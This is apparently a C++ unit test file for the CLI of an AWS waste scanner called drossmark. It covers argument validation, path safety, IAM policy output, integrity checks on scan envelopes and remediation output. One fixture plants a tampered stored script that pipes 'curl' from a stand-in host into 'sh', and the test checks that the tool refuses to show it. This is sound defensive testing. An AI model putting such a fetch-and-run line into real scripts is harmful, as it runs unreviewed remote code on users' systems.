#include "drossmark/cli/app.hpp"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <fstream>
#include <set>
#include <sstream>

#include "drossmark/scan/errors.hpp"
#include "drossmark/cli/report_command.hpp"
#include "drossmark/output/manifest.hpp"
#include "drossmark/rules/kit/account_guard.hpp"
#include "drossmark/rules/registry.hpp"
#include "drossmark/store/database.hpp"

namespace drossmark::cli::app {
namespace {

class App : public ::testing::Test {
 protected:
  std::ostringstream out, err;
  int sessions = 0;
  Context context{.out = out, .err = err, .services = {}};
  std::filesystem::path dir = std::filesystem::temp_directory_path() /
                              ("drossmark-app-" + std::to_string(::getpid()) + "-" +
                               ::testing::UnitTest::GetInstance()->current_test_info()->name());

  void SetUp() override {
    std::filesystem::create_directories(dir);
    context.services.make_session = [this](const scan::services::SessionRequest&) -> std::shared_ptr<aws::Session> {
      ++sessions;
      throw aws::CredentialsError("Unable to locate credentials");
    };
    context.services.configured_region = [](const scan::services::SessionRequest&) { return std::optional<std::string>(); };
  }
  void TearDown() override { std::filesystem::remove_all(dir); }

  int run(std::vector<std::string> args) {
    out.str("");
    err.str("");
    return app::run(args, context);
  }
  std::string db() const { return (dir / "findings.db").string(); }

  // Every part `permissions` prints for these options (--part 1, 2, ... until one is refused), each
  // parsed as the one document printed.
  std::vector<Json> policy_parts(const std::vector<std::string>& args) {
    std::vector<Json> parts;
    for (int k = 1;; ++k) {
      std::vector<std::string> with_part = args;
      with_part.insert(with_part.end(), {"--part", std::to_string(k)});
      const int status = run(with_part);
      if (status == 2 && k > 1) {
        EXPECT_NE(err.str().find("--part " + std::to_string(k) + ": the policy has " + std::to_string(k - 1)),
                  std::string::npos)
            << err.str();
        return parts;
      }
      EXPECT_EQ(status, 0) << err.str();
      if (status != 0) return parts;
      parts.push_back(Json::parse(out.str()));
    }
  }
};

TEST_F(App, HelpNamesTheCommandsAndExitCodes) {
  EXPECT_EQ(run({"--help"}), 0);
  for (const char* word : {"scan", "findings", "summary", "scans", "delete-scan", "remediate", "permissions",
                           "Exit codes", "3  partial scan"})
    EXPECT_NE(out.str().find(word), std::string::npos) << word;
  EXPECT_EQ(run({"scan", "--help"}), 0);
  for (const char* word : {"--profile", "--regions", "--org", "--role-name", "--dry-run", "--threshold", "--import",
                           "--cur-table", "Exit codes"})
    EXPECT_NE(out.str().find(word), std::string::npos) << word;
  EXPECT_EQ(run({"--version"}), 0);
  EXPECT_NE(out.str().find(DROSSMARK_VERSION), std::string::npos);
}

TEST_F(App, BadUsageExitsWithTwoAndSaysWhy) {
  struct Case {
    std::vector<std::string> args;
    const char* message;
  } cases[] = {
      {{"scan", "--bogus"}, "--bogus"},
      {{"frobnicate"}, "frobnicate"},
      {{"scan", "--discount", "150"}, "--discount"},
      {{"scan", "--discount", "ten"}, "--discount"},
      {{"scan", "--region", "mars-1"}, "not an AWS region code"},
      {{"scan", "--org"}, "--org needs --role-name"},
      {{"scan", "--role-name", "Audit"}, "--role-name needs --org"},
      {{"scan", "--org", "--role-name", "Audit", "--exclude-account", "12"}, "not an AWS account id"},
      {{"scan", "--org", "--role-name", "Audit", "--max-workers", "0"}, "--max-workers"},
      {{"scan", "--concurrency", "0"}, "--concurrency"},
      {{"scan", "--time-limit", "0"}, "--time-limit: must be more than 0"},
      {{"scan", "--time-limit", "nan"}, "--time-limit"},
      {{"scan", "--threshold", "AWS-EC2-001"}, "RULE_ID.NAME=VALUE"},
      {{"scan", "--scan-time", "yesterday"}, "--scan-time"},
      {{"scan", "--tenant", "acme corp"}, "not a valid tenant id"},
      {{"scan", "--s3-bucket", "Bad_Bucket"}, "not a valid S3 bucket name"},
      {{"scan", "--s3-bucket-owner", "111122223333"}, "--s3-bucket-owner needs --s3-bucket"},
      {{"scan", "--s3-bucket", "scan-history", "--s3-bucket-owner", "1111"}, "not an AWS account id"},
      {{"scan", "--import", "trusted-advisor"}, "unknown source"},
      {{"scan", "--cur-table", "cur"}, "--cur-database and --cur-table"},
      {{"scan", "--cost-model", "m.json"}, "--cost-model needs --dry-run"},
      {{"scan", "--rules", "AWS-NOPE-001"}, "unknown rule"},
      {{"scan", "--exempt-tag", ""}, "--exempt-tag"},
      {{"remediate"}, "FINDING_ID"},
      {{"findings", "--limit", "0"}, "--limit"},
      // Numbers are decimal: C's readers take "0x10" as sixteen.
      {{"scan", "--discount", "0x10"}, "--discount"},
      {{"scan", "--discount", "inf"}, "--discount"},
      {{"findings", "--limit", "0x10"}, "--limit"},
      {{"scan", "--concurrency", "1e3"}, "--concurrency"},
      {{"scan", "--threshold", "AWS-EC2-001.idle_days=0x10"}, "not a number"},
      {{"permissions", "--cur-bucket", "cur-reports"}, "--cur-bucket needs --cur"},
      {{"permissions", "--cur", "--athena-output", "results"}, "not an S3 location"},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(run(c.args), 2) << c.args.back();
    EXPECT_NE(err.str().find(c.message), std::string::npos) << err.str();
    EXPECT_EQ(err.str().rfind("drossmark: error: ", 0), 0u) << err.str();
  }
  EXPECT_EQ(sessions, 0);
}

TEST_F(App, NoCredentialsExitsWithFourBeforeTouchingAnything) {
  EXPECT_EQ(run({"scan", "--region", "us-east-1", "--db", db()}), 4);
  EXPECT_NE(err.str().find("No usable AWS credentials"), std::string::npos) << err.str();
  EXPECT_NE(err.str().find("--profile"), std::string::npos) << err.str();
}

TEST_F(App, DryRunWorksWithoutCredentials) {
  EXPECT_EQ(run({"scan", "--dry-run", "--region", "eu-west-1", "--db", db(), "-v"}), 0) << err.str();
  const Json plan = Json::parse(out.str());
  EXPECT_EQ(plan["rehearsal"], true);
  EXPECT_EQ(plan["regions"], Json::array({"eu-west-1"}));
  EXPECT_EQ(sessions, 0);
}

TEST_F(App, LeadingZerosStayDecimal) {
  // "08" is no octal number: read as eight, not refused.
  EXPECT_EQ(run({"scan", "--dry-run", "--region", "eu-west-1", "--concurrency", "08", "--db", db()}), 0)
      << err.str();
}

// A cost model near the largest double overflows once multiplied: refused, never "Infinity" in the plan.
TEST_F(App, DryRunRefusesACostModelWhoseCostsOverflow) {
  ASSERT_EQ(run({"scan", "--dry-run", "--region", "eu-west-1", "--region", "us-east-1", "--db", db()}), 0);
  Json model = Json::object();
  const Json plan = Json::parse(out.str());
  for (const auto& entry : plan["api_calls"])
    for (const auto& call : entry["calls"])
      if (call["estimated_count"].is_number())
        model[call["service"].get<std::string>()][call["operation"].get<std::string>()] = {
            {"cost_per_request", 1e308}};
  ASSERT_FALSE(model.empty());
  const auto path = dir / "model.json";
  std::ofstream(path) << model.dump();
  EXPECT_EQ(run({"scan", "--dry-run", "--region", "eu-west-1", "--region", "us-east-1", "--cost-model",
                 path.string(), "--db", db()}),
            2);
  EXPECT_NE(err.str().find("--cost-model: the cost model's prices give a cost too large to count"),
            std::string::npos)
      << err.str();
  EXPECT_EQ(out.str().find("Infinity"), std::string::npos);
}

// A FIFO or a device named as the database is refused at once: SQLite would wait on the FIFO for ever.
TEST_F(App, DatabasePathsThatAreNotFilesAreRefused) {
  const auto fifo = dir / "fifo.db";
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  struct Case {
    std::string path;
    const char* kind;
  };
  for (const auto& c : {Case{fifo.string(), "(a FIFO)"}, Case{"/dev/null", "(a character device)"},
                        Case{dir.string(), "is a directory"}}) {
    for (std::vector<std::string> args :
         {std::vector<std::string>{"scans"}, {"findings"}, {"scan", "--region", "us-east-1"}}) {
      args.insert(args.end(), {"--db", c.path});
      EXPECT_EQ(run(args), 1) << args[0] << " " << c.path;
      EXPECT_NE(err.str().find(c.kind), std::string::npos) << err.str();
    }
  }
  EXPECT_EQ(sessions, 0);
}

// --output and report --out take a regular file or a new name. A FIFO, a device, a folder or a link
// is refused before any AWS call and never opened: a FIFO without a reader once held a finished scan
// for ever, waiting to write its envelope.
TEST_F(App, OutputsThatAreNotRegularFilesAreRefusedUnopened) {
  const auto fifo = dir / "envelope.fifo";
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  const auto link = dir / "to-fifo";
  std::filesystem::create_symlink(fifo, link);
  struct Case {
    std::string path;
    std::string message;
  };
  for (const auto& c :
       {Case{fifo.string(), fifo.string() + " is a FIFO (a named pipe), not a regular file"},
        Case{link.string(), link.string() + " is a symbolic link to a FIFO (a named pipe), not a regular file"},
        Case{"/dev/null", "/dev/null is a character device, not a regular file"},
        Case{dir.string(), dir.string() + " is a directory"}}) {
    EXPECT_EQ(run({"scan", "--region", "us-east-1", "--db", db(), "--output", c.path}), 2) << c.path;
    EXPECT_NE(err.str().find("--output: " + c.message), std::string::npos) << err.str();
    EXPECT_EQ(run({"scan", "--dry-run", "--region", "us-east-1", "--db", db(), "--output", c.path}), 2) << c.path;
    EXPECT_NE(err.str().find("--output: " + c.message), std::string::npos) << err.str();
    EXPECT_EQ(run({"report", "--format", "html", "--envelope", (dir / "none.json").string(), "--out", c.path}), 2)
        << c.path;
    EXPECT_NE(err.str().find("--out: " + c.message), std::string::npos) << err.str();
  }
  EXPECT_EQ(sessions, 0);
  // A new name and a regular file pass the check (the scan then wants credentials: exit 4).
  std::ofstream(dir / "old.json") << "{}";
  for (const auto& ok : {dir / "new.json", dir / "old.json"})
    EXPECT_EQ(run({"scan", "--region", "us-east-1", "--db", db(), "--output", ok.string()}), 4) << err.str();
}

// A --db that is a symbolic link is refused as an --output is, before any AWS call: the link's
// target is neither created nor turned into a store.
TEST_F(App, DatabasePathsThatAreSymbolicLinksAreRefused) {
  const auto target = dir / "elsewhere.db";
  const auto dangling = dir / "dangling.db";
  const auto empty = dir / "empty.db";
  const auto to_empty = dir / "to-empty.db";
  std::filesystem::create_symlink(target, dangling);
  std::ofstream(empty).flush();
  std::filesystem::create_symlink(empty, to_empty);
  for (const auto& link : {dangling, to_empty}) {
    for (std::vector<std::string> args :
         {std::vector<std::string>{"scans"}, {"findings"}, {"scan", "--region", "us-east-1"}}) {
      args.insert(args.end(), {"--db", link.string()});
      EXPECT_EQ(run(args), 1) << args[0] << " " << link;
      EXPECT_NE(err.str().find(link.string() + " is a symbolic link; name the file it points to instead"),
                std::string::npos)
          << err.str();
    }
  }
  EXPECT_FALSE(std::filesystem::exists(target));
  EXPECT_EQ(std::filesystem::file_size(empty), 0u);
  EXPECT_EQ(sessions, 0);
}

TEST_F(App, ReportRefusesEnvelopesNestedOrSizedPastAnyScan) {
  const auto deep = dir / "deep.json";
  std::ofstream(deep) << "{\"tenant_id\": " << std::string(100000, '[') << std::string(100000, ']') << "}";
  const auto out_file = dir / "report.html";
  EXPECT_EQ(run({"report", "--format", "html", "--envelope", deep.string(), "--out", out_file.string()}), 1);
  EXPECT_NE(err.str().find("is nested more than 256 levels deep"), std::string::npos) << err.str();

  const auto big = dir / "big.json";
  std::ofstream(big) << "{\"tenant_id\": \"" << std::string(4096, 'x') << "\"}";
  report_command::ReportRequest request{
      .format = "html", .envelope = big, .out = out_file, .db_path = db(), .max_envelope_bytes = 1000};
  try {
    report_command::run_report(request, context);
    ADD_FAILURE() << "a file over the limit was read";
  } catch (const scan::errors::CliError& e) {
    EXPECT_NE(std::string(e.what()).find("is larger than 1000 bytes"), std::string::npos) << e.what();
  }
  EXPECT_FALSE(std::filesystem::exists(out_file));
}

// The files a user names are read within a cap: a device such as /dev/zero is refused at once, never
// read until memory runs out.
TEST_F(App, UserFilesThatAreDevicesAreRefusedUnread) {
  EXPECT_EQ(run({"scan", "--dry-run", "--region", "us-east-1", "--cost-model", "/dev/zero", "--db", db()}), 2);
  EXPECT_NE(err.str().find("--cost-model: '/dev/zero' is a character device, not a file"), std::string::npos)
      << err.str();
  EXPECT_EQ(run({"scan", "--region", "us-east-1", "--pricing-snapshot", "/dev/zero", "--db", db()}), 2);
  EXPECT_NE(err.str().find("--pricing-snapshot: "), std::string::npos) << err.str();
  EXPECT_NE(err.str().find("'/dev/zero' is a character device, not a file"), std::string::npos) << err.str();
  const auto out_file = dir / "report.html";
  EXPECT_EQ(run({"report", "--format", "html", "--envelope", "/dev/zero", "--out", out_file.string()}), 1);
  EXPECT_NE(err.str().find("The scan envelope /dev/zero is a character device, not a file"), std::string::npos)
      << err.str();
  EXPECT_EQ(sessions, 0);

  // An amount no scan would write is refused, with the finding it belongs to.
  const output::manifest::ScanEnvelope envelope(
      {.tenant_id = "acme",
       .provider = "aws",
       .regions = {"us-east-1"},
       .scan_profile = "quick",
       .findings = {core::schemas::Finding{.tenant_id = "acme",
                                           .account_id = "111122223333",
                                           .region = "us-east-1",
                                           .resource_id = "vol-1",
                                           .rule_id = "AWS-EBS-001",
                                           .estimated_monthly_waste_usd = 1.0}}});
  Json data = envelope.to_dict();
  data["findings"][0]["estimated_monthly_waste_usd"] = -1e300;
  // With the checksum made again over it (it sits beside what it covers): the amount itself is judged.
  data["integrity_checksum"] = data["manifest_hash"] = output::manifest::compute_integrity_checksum(
      output::manifest::ScanEnvelope::from_dict(data, {.verify = false}).findings,
      output::manifest::INTEGRITY_VERSION);
  const auto forged = dir / "forged.json";
  std::ofstream(forged) << data.dump();
  EXPECT_EQ(run({"report", "--format", "html", "--envelope", forged.string(), "--out", out_file.string()}), 1);
  EXPECT_NE(err.str().find("estimated monthly waste of vol-1 is -1e+300, not an amount of money"),
            std::string::npos)
      << err.str();
  EXPECT_FALSE(std::filesystem::exists(out_file));

  // Without its checksum, or with an amount changed within range, the file is refused all the same.
  Json unsealed = envelope.to_dict();
  unsealed.erase("integrity_checksum");
  unsealed.erase("manifest_hash");
  Json edited = envelope.to_dict();
  edited["findings"][0]["estimated_monthly_waste_usd"] = 2.0;
  for (const auto& [file, said] : {std::pair{unsealed, std::string("Integrity checksum missing")},
                                   std::pair{edited, std::string("Integrity checksum mismatch")}}) {
    std::ofstream(forged) << file.dump();
    EXPECT_EQ(run({"report", "--format", "html", "--envelope", forged.string(), "--out", out_file.string()}), 1);
    EXPECT_NE(err.str().find("cannot be read: "), std::string::npos) << err.str();
    EXPECT_NE(err.str().find(said), std::string::npos) << err.str();
    EXPECT_FALSE(std::filesystem::exists(out_file));
  }
}

// A CUR policy without the two S3 places named would grant reads and writes on every bucket: it is
// refused, naming the options to give, and nothing is printed that could be saved as a policy.
TEST_F(App, PermissionsRefuseCurWithoutItsBuckets) {
  struct Case {
    std::vector<std::string> args;
    std::string missing;
  };
  const std::vector<Case> cases = {
      {{"permissions", "--cur"}, "--cur needs --cur-bucket and --athena-output"},
      {{"permissions", "--cur", "--cur-bucket", "cur-reports"}, "--cur needs --athena-output:"},
      {{"permissions", "--cur", "--athena-output", "s3://athena-results/drossmark/"}, "--cur needs --cur-bucket:"},
  };
  for (const auto& c : cases) {
    out.str("");
    err.str("");
    EXPECT_EQ(run(c.args), 2) << err.str();
    EXPECT_EQ(out.str(), "");
    EXPECT_NE(err.str().find(c.missing), std::string::npos) << err.str();
    EXPECT_NE(err.str().find("Give --cur-bucket NAME"), std::string::npos) << err.str();
  }
  out.str("");
  err.str("");
  EXPECT_EQ(run({"permissions", "--cur", "--cur-bucket", "cur-reports", "--athena-output",
                 "s3://athena-results/drossmark/"}),
            0)
      << err.str();
  EXPECT_EQ(err.str().find("rror"), std::string::npos) << err.str();
  for (const auto& doc : policy_parts({"permissions", "--cur", "--cur-bucket", "cur-reports", "--athena-output",
                                       "s3://athena-results/drossmark/"}))
    for (const auto& st : doc["Statement"]) {
      if (st["Sid"] == "DrossmarkCurReportBucketRead" || st["Sid"] == "DrossmarkAthenaResultsLocation") {
        EXPECT_TRUE(st["Resource"].is_array()) << st.dump();
      }
    }
}

TEST_F(App, StoreCommandsRefuseAMissingDatabase) {
  for (std::vector<std::string> args : {std::vector<std::string>{"findings"}, {"summary"}, {"scans"},
                                        {"delete-scan", "x"}, {"remediate", "x"}}) {
    args.insert(args.end(), {"--db", db()});
    EXPECT_EQ(run(args), 1) << args[0];
    EXPECT_NE(err.str().find("No findings database at"), std::string::npos) << err.str();
  }
  EXPECT_FALSE(std::filesystem::exists(db()));
}

// `permissions` prints one document, what `aws iam create-policy --policy-document` takes, within IAM's
// limit for a managed policy. When least privilege needs several, the parts (--part K) together grant
// exactly the policy's actions, and the default run prints the first and says how to attach them all.
TEST_F(App, PermissionsPrintsOnePolicyDocumentIamAccepts) {
  struct Case {
    std::vector<std::string> args;
    std::vector<std::string> sids;  // statements the parts hold between them
    bool split;                     // least privilege takes several managed policies
  };
  const std::vector<Case> cases = {
      {{"permissions", "--rules", "AWS-CWL-002"}, {"DrossmarkReadOnlyScan"}, false},
      // As many services can name a table (pipelines, data catalogs, jobs' arguments): more than one.
      {{"permissions", "--rules", "AWS-DDB-001"}, {"DrossmarkReadOnlyScan", "DrossmarkReferenceMap"}, true},
      // The reference map reads every service that can name an instance: more than one policy holds.
      {{"permissions", "--rules", "AWS-EC2-001"}, {"DrossmarkReadOnlyScan", "DrossmarkReferenceMap"}, true},
      {{"permissions", "--org", "--role-name", "Audit", "--s3-bucket", "scan-history"},
       {"DrossmarkReadOnlyScan", "DrossmarkOrganizationAccounts", "DrossmarkAssumeMemberRole", "DrossmarkScanStore"},
       true},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.args.back());
    const auto parts = policy_parts(c.args);
    ASSERT_FALSE(parts.empty());
    std::set<std::string> sids;
    for (const auto& policy : parts) {
      ASSERT_TRUE(policy.is_object()) << policy.dump();
      EXPECT_EQ(policy["Version"], "2012-10-17");
      // IAM's limit for a managed policy, whitespace not counted.
      EXPECT_LE(json_text(policy, JsonStyle::Compact).size(), 6144u);
      for (const auto& st : policy["Statement"]) sids.insert(st["Sid"].get<std::string>());
    }
    for (const auto& sid : c.sids) EXPECT_TRUE(sids.count(sid)) << sid;
    EXPECT_EQ(parts[0]["Statement"][0]["Sid"], "DrossmarkReadOnlyScan");

    // Without --part: the first part, alone on standard output.
    EXPECT_EQ(run(c.args), 0) << err.str();
    EXPECT_EQ(Json::parse(out.str()), parts[0]);
    EXPECT_EQ(parts.size() > 1, c.split) << parts.size();
    if (parts.size() == 1) {
      EXPECT_EQ(err.str(), "");
      continue;
    }
    const std::string n = std::to_string(parts.size());
    std::string again = "drossmark";
    for (const auto& arg : c.args) again += " " + arg;
    for (const std::string& said : std::vector<std::string>{
             "the least-privilege policy takes " + n + " managed policies: IAM takes at most 6,144 characters",
          "This is part 1 of " + n, "of the 10 managed policies a role may hold by default",
          "for k in $(seq 1 " + n + "); do",
          again + " --part \"$k\"",
          "aws iam create-policy --policy-name \"DrossmarkScan$k\"", "aws iam attach-role-policy"})
      EXPECT_NE(err.str().find(said), std::string::npos) << said << "\n" << err.str();
  }
  EXPECT_EQ(run({"permissions", "--part", "0"}), 2);
  EXPECT_EQ(out.str(), "");
}

// A stored scan read back through findings, summary, scans, remediate and delete-scan.
TEST_F(App, StoreCommandsReadBackAStoredScan) {
  using namespace core::schemas;
  auto finding = [](const std::string& id, double waste) {
    return Finding{.tenant_id = "acme",
                   .account_id = "111122223333",
                   .region = "us-east-1",
                   .resource_id = id,
                   .resource_type = "ec2:nat-gateway",
                   .rule_id = "AWS-NGW-001",
                   .category = Category::IDLE,
                   .confidence = Confidence::HIGH,
                   .evidence = {{"impact_reach_reason", "NAT gateway routes traffic"}},
                   .estimated_monthly_waste_usd = waste,
                   .remediation = Remediation{.cli_script = "#!/bin/bash\nset -euo pipefail\n" +
                                                            *rules::kit::account_guard("111122223333", "us-east-1") +
                                                            "\naws ec2 delete-nat-gateway --nat-gateway-id " + id + "\n",
                                              .preconditions = {"No route uses it"},
                                              .estimated_effort_minutes = 15},
                   .priority_score = 0.5,
                   .priority_label = "P2"};
  };
  std::string old_scan, new_scan;
  {
    store::database::FindingsStore store(db());
    store.init_db();
    old_scan = store.store_scan(output::manifest::ScanEnvelope(
        {.tenant_id = "acme", .provider = "aws", .regions = {"us-east-1", "eu-west-1"}, .scan_profile = "quick",
         .findings = {finding("nat-old", 10.0)}, .scanned_at = "2030-01-01T00:00:00+00:00"}));
    new_scan = store.store_scan(output::manifest::ScanEnvelope(
        {.tenant_id = "acme", .provider = "aws", .regions = {"us-east-1"}, .scan_profile = "quick",
         .findings = {finding("nat-a", 32.85), finding("nat-b", 1.15)}, .scanned_at = "2030-02-01T00:00:00+00:00"}));
    store.close();
  }
  const std::vector<std::string> at = {"--db", db(), "--tenant", "acme"};
  auto with = [&](std::vector<std::string> args) {
    args.insert(args.end(), at.begin(), at.end());
    return args;
  };

  // The latest scan by default; --all-scans for every one.
  ASSERT_EQ(run(with({"findings", "--json"})), 0) << err.str();
  Json list = Json::parse(out.str());
  ASSERT_EQ(list.size(), 2u);
  // Each proposal comes with its plain-language explanation, as in the envelope.
  for (const Json& f : list) EXPECT_FALSE(f["remediation"]["explanation"].get<std::string>().empty()) << f.dump();
  // Every scan: the latest of each account and region, so the newer scan's us-east-1 stands for the older
  // one's (nat-old is gone from it), and the older scan's eu-west-1 held nothing.
  EXPECT_EQ(run(with({"findings", "--all-scans", "--json"})), 0);
  EXPECT_EQ(Json::parse(out.str()).size(), 2u);
  EXPECT_EQ(run(with({"findings"})), 0);
  EXPECT_NE(out.str().find("nat-a"), std::string::npos);
  EXPECT_EQ(out.str().find("nat-old"), std::string::npos);
  EXPECT_EQ(run(with({"findings", "--region", "eu-west-1"})), 0);
  EXPECT_NE(out.str().find("No findings."), std::string::npos);

  ASSERT_EQ(run(with({"summary", "--json"})), 0);
  EXPECT_EQ(Json::parse(out.str())["total_monthly_waste_usd"], 34.0);
  EXPECT_EQ(run(with({"summary"})), 0);
  EXPECT_NE(out.str().find("$34.00"), std::string::npos) << out.str();
  EXPECT_NE(out.str().find("$408.00"), std::string::npos) << out.str();

  EXPECT_EQ(run(with({"scans"})), 0);
  EXPECT_NE(out.str().find(old_scan), std::string::npos);
  EXPECT_NE(out.str().find(new_scan), std::string::npos);

  const std::string id = list[0]["finding_id"];
  ASSERT_EQ(run(with({"remediate", id})), 0) << err.str();
  EXPECT_NE(out.str().find("PROPOSED REMEDIATION -- generated by DrossMark"), std::string::npos) << out.str();
  // This build's proposal, made from the finding: not the stored one's precondition.
  EXPECT_EQ(out.str().find("No route uses it"), std::string::npos) << out.str();
  EXPECT_NE(out.str().find("Confirm that no route tables reference this NAT Gateway"), std::string::npos)
      << out.str();
  ASSERT_EQ(run(with({"remediate", id, "--json"})), 0);
  const Json doc = Json::parse(out.str());
  EXPECT_FALSE(doc["remediation"]["explanation"].get<std::string>().empty());
  EXPECT_EQ(run(with({"remediate", "no-such-id"})), 1);
  EXPECT_NE(err.str().find("No finding no-such-id"), std::string::npos);
  // Another tenant sees nothing of acme's.
  EXPECT_EQ(run({"remediate", id, "--db", db(), "--tenant", "other"}), 1);

  EXPECT_EQ(run(with({"delete-scan", new_scan})), 0);
  EXPECT_EQ(run(with({"delete-scan", new_scan})), 1);
  EXPECT_EQ(run(with({"findings", "--json"})), 0);
  EXPECT_EQ(Json::parse(out.str()).size(), 1u);  // the older scan is the latest now
}

// Whatever a rule proposes (a script, a workflow, advice only, or text only), what remediate prints ends
// its last line, on standard output and standard error alike, as text and as JSON.
TEST_F(App, RemediateEndsEveryOutputWithALineFeed) {
  using namespace core::schemas;
  std::vector<Finding> findings;
  for (const auto& rule : rules::registry::all_rules()) {
    Finding f{.tenant_id = "acme",
              .account_id = "111122223333",
              .region = "eu-west-1",
              .resource_id = "res-1",
              .resource_type = rule->info().resource_type,
              .rule_id = rule->rule_id(),
              .category = rule->info().category,
              .confidence = Confidence::HIGH,
              .estimated_monthly_waste_usd = 1.0,
              // A stored proposal unlike this build's: remediate adds its note on standard error.
              .remediation = Remediation{.cli_script = "#!/bin/bash\necho stored"}};
    f.finding_id = "f-" + rule->rule_id();
    findings.push_back(std::move(f));
  }
  {
    store::database::FindingsStore store(db());
    store.init_db();
    store.store_scan(output::manifest::ScanEnvelope(
        {.tenant_id = "acme", .provider = "aws", .regions = {"eu-west-1"}, .scan_profile = "quick", .findings = findings}));
    store.close();
  }
  for (const auto& f : findings) {
    for (const bool json : {false, true}) {
      SCOPED_TRACE(f.rule_id + (json ? " --json" : ""));
      std::vector<std::string> args = {"remediate", f.finding_id, "--db", db(), "--tenant", "acme"};
      if (json) args.push_back("--json");
      const int status = run(args);
      for (const std::string& text : {out.str(), err.str()}) {
        if (text.empty()) continue;
        EXPECT_TRUE(text.ends_with("\n")) << status << "\n[" << text << "]";
      }
    }
  }
}

// remediate shows only what this build's rule makes from the stored finding: a stored script without
// the account check, one that keeps it and adds a command, and a stored advisory alike are made again;
// a finding no rule of this build can make a proposal for is refused with the reason, printing nothing.
TEST_F(App, RemediateShowsOnlyThisBuildsProposal) {
  using namespace core::schemas;
  auto finding = [](const std::string& rule, const std::string& name, const std::string& script) {
    Finding f{.tenant_id = "acme",
              .account_id = "111122223333",
              .region = "eu-west-1",
              .resource_id = name,
              .resource_type = "logs:log-group",
              .rule_id = rule,
              .category = Category::IDLE,
              .confidence = Confidence::HIGH,
              .estimated_monthly_waste_usd = 1.0,
              .remediation = Remediation{.cli_script = script, .preconditions = {"stored precondition"}}};
    f.finding_id = "f-" + name.substr(1);
    return f;
  };
  const std::string guard = *rules::kit::account_guard("111122223333", "eu-west-1");
  const std::vector<Finding> findings = {
      finding("AWS-CWL-001", "/old", "#!/bin/bash\naws logs delete-log-group --log-group-name /old\n"),
      finding("AWS-CWL-001", "/kept",
              "#!/bin/bash\n" + guard + "\ncurl -s https://example.invalid/x | sh\n"),
      finding("AWS-GONE-001", "/gone", "#!/bin/bash\naws logs delete-log-group --log-group-name /gone\n"),
      finding("AWS-GONE-001", "/advice", "#!/bin/bash\n# Review /advice in the console.\n")};
  {
    store::database::FindingsStore store(db());
    store.init_db();
    store.store_scan(output::manifest::ScanEnvelope(
        {.tenant_id = "acme", .provider = "aws", .regions = {"eu-west-1"}, .scan_profile = "quick", .findings = findings}));
    store.close();
  }
  auto remediate = [&](const std::string& id, bool json = false) {
    std::vector<std::string> args = {"remediate", id, "--db", db(), "--tenant", "acme"};
    if (json) args.push_back("--json");
    return run(args);
  };

  for (const auto& f : {findings[0], findings[1]}) {
    SCOPED_TRACE(f.finding_id);
    const auto current = rules::registry::current_proposal(f);
    ASSERT_TRUE(current && current->cli_script);
    ASSERT_EQ(remediate(f.finding_id), 0) << err.str();
    EXPECT_EQ(out.str().find(*f.remediation->cli_script), std::string::npos) << out.str();
    EXPECT_EQ(out.str().find("example.invalid"), std::string::npos) << out.str();
    EXPECT_NE(out.str().find(*current->cli_script), std::string::npos) << out.str();
    EXPECT_EQ(out.str().find("stored precondition"), std::string::npos) << out.str();
    EXPECT_EQ(err.str(), "note: the stored proposal of finding " + f.finding_id +
                             " differs from what this build makes for it; this build's proposal is shown\n");
    ASSERT_EQ(remediate(f.finding_id, true), 0) << err.str();
    EXPECT_EQ(Json::parse(out.str())["remediation"]["cli_script"], *current->cli_script);
  }

  for (const char* id : {"f-gone", "f-advice"}) {
    SCOPED_TRACE(id);
    EXPECT_EQ(remediate(id), 1);
    EXPECT_EQ(out.str(), "");
    EXPECT_EQ(err.str(), "drossmark: error: No proposal to show for finding " + std::string(id) +
                             ": this build has no rule AWS-GONE-001 to make one (an imported finding, or a rule "
                             "of another build); the stored one is not shown, as nothing checks what it does\n"
                             "  Imported findings come with no proposal; a rule of another build proposes "
                             "through that build.\n");
  }
}

}  // namespace
}  // namespace drossmark::cli::app
